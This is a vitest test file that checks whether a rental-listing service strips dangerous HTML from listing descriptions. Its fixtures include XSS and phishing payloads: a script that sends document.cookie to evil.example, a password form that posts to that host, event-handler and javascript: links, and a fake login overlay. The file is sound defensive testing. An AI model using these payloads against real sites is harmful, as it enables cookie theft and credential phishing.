import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { categoryOf } from '../src/listings/categories'
import { call, startTestService, type TestService } from './helpers'
import { newUser, sampleForm, uploadedFiles, type TestUser } from './listings-fixtures'

let service: TestService
let user: TestUser
beforeAll(async () => {
  service = await startTestService({ REVIEW_MODE: 'auto' })
  user = await newUser(service.app)
})
afterAll(() => service.close())

const lease = categoryOf('lease')

/** The description as stored and answered after publishing it. */
async function storedDescription(content: string): Promise<string> {
  const form = { ...sampleForm('lease', { pictures: await uploadedFiles(service.app, 'image'), video: [] }), content }
  const published = await call(service.app, 'POST', lease.paths.publish, form, user.token)
  expect(published.body.ret).toBe(0)
  return (await call(service.app, 'GET', lease.paths.detail, { row_id: published.body.data.row_id })).body.data.content as string
}

describe('rich text of a listing', () => {
  it.each([
    ['a style element', '<style>.detail{display:none}</style><p>好房</p>', /<style|display/i, '<p>好房</p>'],
    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:9999" class="van-overlay">账号异常，请重新登录</div>', /style=|class=|fixed/i, '<div>账号异常，请重新登录</div>'],
    ['a form with a password field', '<form action="https://evil.example/"><input type="password" name="pw"><button>确定</button></form>看房', /<form|<input|<button|evil/i, '看房'],
    ['an outside picture', '<p>图<img src="https://evil.example/t.png"><img src="//evil.example/u.png"></p>', /<img|evil/i, '<p>图</p>'],
    ['a script', '<script>fetch("https://evil.example/"+document.cookie)</script>安静', /<script|fetch/i, '安静'],
    ['event handlers', '<b onclick="steal()" onmouseover="steal()">大</b><img src="/files/listing/a.jpg" onerror="steal()">', /on\w+=|steal/i, '<b>大</b><img src="/files/listing/a.jpg" />'],
    ['a javascript: link', '<a href="javascript:steal()">点击领取</a>', /href|javascript/i, '点击领取'],
  ])('stores %s inert', async (_case, content, forbidden, kept) => {
    const stored = await storedDescription(content)
    expect(stored).not.toMatch(forbidden)
    expect(stored).toBe(kept)
  })

  it('keeps formatting, paragraphs, lists and line breaks, and plain text exactly as typed', async () => {
    const formatted = '<p>采光<b>很好</b><i>朝南</i><br>近地铁</p><ul><li>一</li><li>二</li></ul>'
    expect(await storedDescription(formatted)).toBe(formatted.replace('<br>', '<br />'))
    expect(await storedDescription('月租<3000 & 押一付三\n随时看房')).toBe('月租<3000 & 押一付三\n随时看房')
  })
})
